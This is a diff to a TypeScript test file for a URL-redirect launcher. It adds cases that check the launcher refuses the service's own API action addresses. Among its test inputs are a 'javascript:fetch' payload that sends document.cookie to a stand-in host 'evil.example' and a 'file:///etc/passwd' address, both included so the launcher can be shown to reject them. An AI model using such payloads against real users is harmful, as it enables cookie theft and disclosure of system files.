@@ -1,5 +1,6 @@
 import { afterEach, beforeEach, describe, expect, it } from "vitest";
 import { installPlatform, resetPlatform } from "../../platform/platform.ts";
+import { AppConfig, ConfigDomain } from "../config/app_config.ts";
 import { createFakeUrlLauncher, type LaunchCall } from "../../platform/url_launcher.ts";
 import { AppLogger } from "./app_logger.ts";
 import { UrlRedirect } from "./url_redirect.ts";
@@ -7,11 +8,16 @@ import { UrlRedirect } from "./url_redirect.ts";
 let lines: string[];
 let removeSink: () => void;
 
+/** A signed action of the service's API, on the main server of the settings. */
+const API_ACTION = "https://main.example/api/poicenter/PoiConsignee/Addone?Name=a&__md5=0";
+
 beforeEach(() => {
+  AppConfig.setNewConfig(new Map([["mainDomain", "main.example"]]));
   lines = [];
   removeSink = AppLogger.logger.addSink((record) => lines.push(record.message));
 });
 afterEach(() => {
+  ConfigDomain.reset();
   removeSink();
   resetPlatform();
 });
@@ -81,6 +87,25 @@ describe("UrlRedirect", () => {
       address: "file:///etc/passwd",
       launched: [],
     },
+    // An address of the service's API is an action: opening it would act in the member's name.
+    {
+      name: "the browser refuses an API address",
+      open: browser,
+      address: API_ACTION,
+      launched: [],
+    },
+    {
+      name: "the web view refuses an API address",
+      open: webView,
+      address: API_ACTION,
+      launched: [],
+    },
+    {
+      name: "the browser refuses an escaped API address",
+      open: browser,
+      address: "https://MAIN.example/%41pi/x",
+      launched: [],
+    },
   ];
   it.each(rows)("$name", async ({ open, address, launched }) => {
     const launcher = createFakeUrlLauncher();
@@ -95,7 +120,9 @@ describe("UrlRedirect", () => {
 
   it("logs the scheme of a refused address, never the address", async () => {
     await UrlRedirect.launchInBrowser("javascript:fetch('//evil.example?c='+document.cookie)");
-    expect(lines.join("\n")).not.toContain("evil.example");
+    await UrlRedirect.launchInBrowser(API_ACTION);
+    expect(lines).toHaveLength(2);
+    expect(lines.join("\n")).not.toMatch(/evil\.example|main\.example|Addone/);
   });
 
   it("completes without waiting for the platform, and reports nothing when it fails", async () => {
